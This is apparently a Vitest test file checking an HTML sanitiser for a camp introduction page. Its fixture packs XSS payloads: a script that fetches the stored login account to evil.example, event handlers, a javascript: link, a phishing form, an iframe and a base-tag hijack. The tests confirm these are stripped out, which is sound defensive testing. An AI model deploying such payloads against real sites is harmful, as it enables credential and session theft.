// @vitest-environment jsdom
import { sanitizeCampIntro } from "./camp_intro_html";

const HOSTILE = `
<h2 onclick="steal()">燃脂营</h2>
<script>fetch("https://evil.example/?" + localStorage.loginAccount)</script>
<img src="pic/cover.png" onerror="steal()" srcset="https://evil.example/a.png 2x">
<a href="javascript:steal()">点我</a>
<a href="rules.html">须知</a>
<iframe src="https://evil.example/"></iframe>
<form action="https://evil.example/"><input name="pwd"><button>提交</button></form>
<svg><script>steal()</script></svg>
<style>body{display:none}</style>
<p style="position:fixed;inset:0">遮罩</p>
<object data="x.swf"></object><embed src="x.swf">
<base href="https://evil.example/">
`;

describe("the camp introduction's sanitiser", () => {
  const out = sanitizeCampIntro(HOSTILE, "https://static.zelvona.com/camp/301.html");
  const doc = new DOMParser().parseFromString(out, "text/html");

  it("keeps the text and drops scripts, handlers, frames, forms and styles", () => {
    expect(doc.body.textContent).toContain("燃脂营");
    expect(doc.body.textContent).toContain("遮罩");
    for (const tag of [
      "script",
      "iframe",
      "form",
      "input",
      "button",
      "style",
      "object",
      "embed",
      "base",
    ])
      expect(doc.querySelector(tag)).toBeNull();
    for (const el of doc.body.querySelectorAll("*"))
      for (const attr of el.getAttributeNames())
        expect(attr.startsWith("on") || attr === "style" || attr === "srcset").toBe(false);
  });

  it("resolves relative addresses against the page and drops script links", () => {
    expect(doc.querySelector("img")?.getAttribute("src")).toBe(
      "https://static.zelvona.com/camp/pic/cover.png",
    );
    const links = [...doc.querySelectorAll("a")].map((a) => a.getAttribute("href"));
    expect(links).toEqual([null, "https://static.zelvona.com/camp/rules.html"]);
  });
});
